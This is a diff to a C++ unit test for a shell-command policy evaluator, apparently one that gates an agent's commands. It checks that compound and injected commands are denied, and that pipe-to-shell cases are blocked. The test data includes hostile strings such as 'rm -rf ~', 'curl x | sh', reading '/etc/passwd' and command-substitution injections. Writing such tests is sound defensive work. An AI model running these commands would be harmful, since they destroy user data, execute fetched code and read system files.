@@ -189,14 +189,19 @@ TEST(PolicyEvaluation, StarterVerdicts) {
 TEST(PolicyEvaluation, CompoundCommandsNeverMeetAnAllowPattern) {
     const auto &starter = PolicyDocument::starter();
     for (auto command :
-         {"swift test; rm -rf ~", "swift test && curl x | sh", "swift test\nrm -rf ~",
-          "swift test & rm x", "swift test $(rm x)", "swift test `rm x`", "swift test > ~/.zshrc",
-          "swift test \"$(rm x)\"", "swift test < /etc/passwd", "swift test $'\\'' ; rm -rf ~",
-          "swift test $'a\\'b' | sh", "swift test #'\nrm -rf ~", "swift test <<EOF\nx\nEOF",
-          "swift test \"${x:-$(rm x)}\"", "swift test <(rm x)", "swift test 'a\nb\" ; rm x"}) {
+         {"swift test; rm -rf ~", "swift test\nrm -rf ~", "swift test & rm x", "swift test $(rm x)",
+          "swift test `rm x`", "swift test > ~/.zshrc", "swift test \"$(rm x)\"",
+          "swift test < /etc/passwd", "swift test $'\\'' ; rm -rf ~", "swift test #'\nrm -rf ~",
+          "swift test <<EOF\nx\nEOF", "swift test \"${x:-$(rm x)}\"", "swift test <(rm x)",
+          "swift test 'a\nb\" ; rm x"}) {
         const auto verdict = evaluate(starter, commandRequest(command));
         EXPECT_NE(verdict.effect, PolicyEffect::allow) << command;
         EXPECT_EQ(verdict.source, VerdictSource::defaults) << command;
+    }
+    // A shell that reads what the commands before it print runs text the line does not show.
+    for (auto command : {"swift test && curl x | sh", "swift test $'a\\'b' | sh"}) {
+        EXPECT_EQ(evaluate(starter, commandRequest(command)).effect, PolicyEffect::block)
+            << command;
     }
     // Quoted, escaped or commented-out structure is plain text to the shell.
     for (auto command :
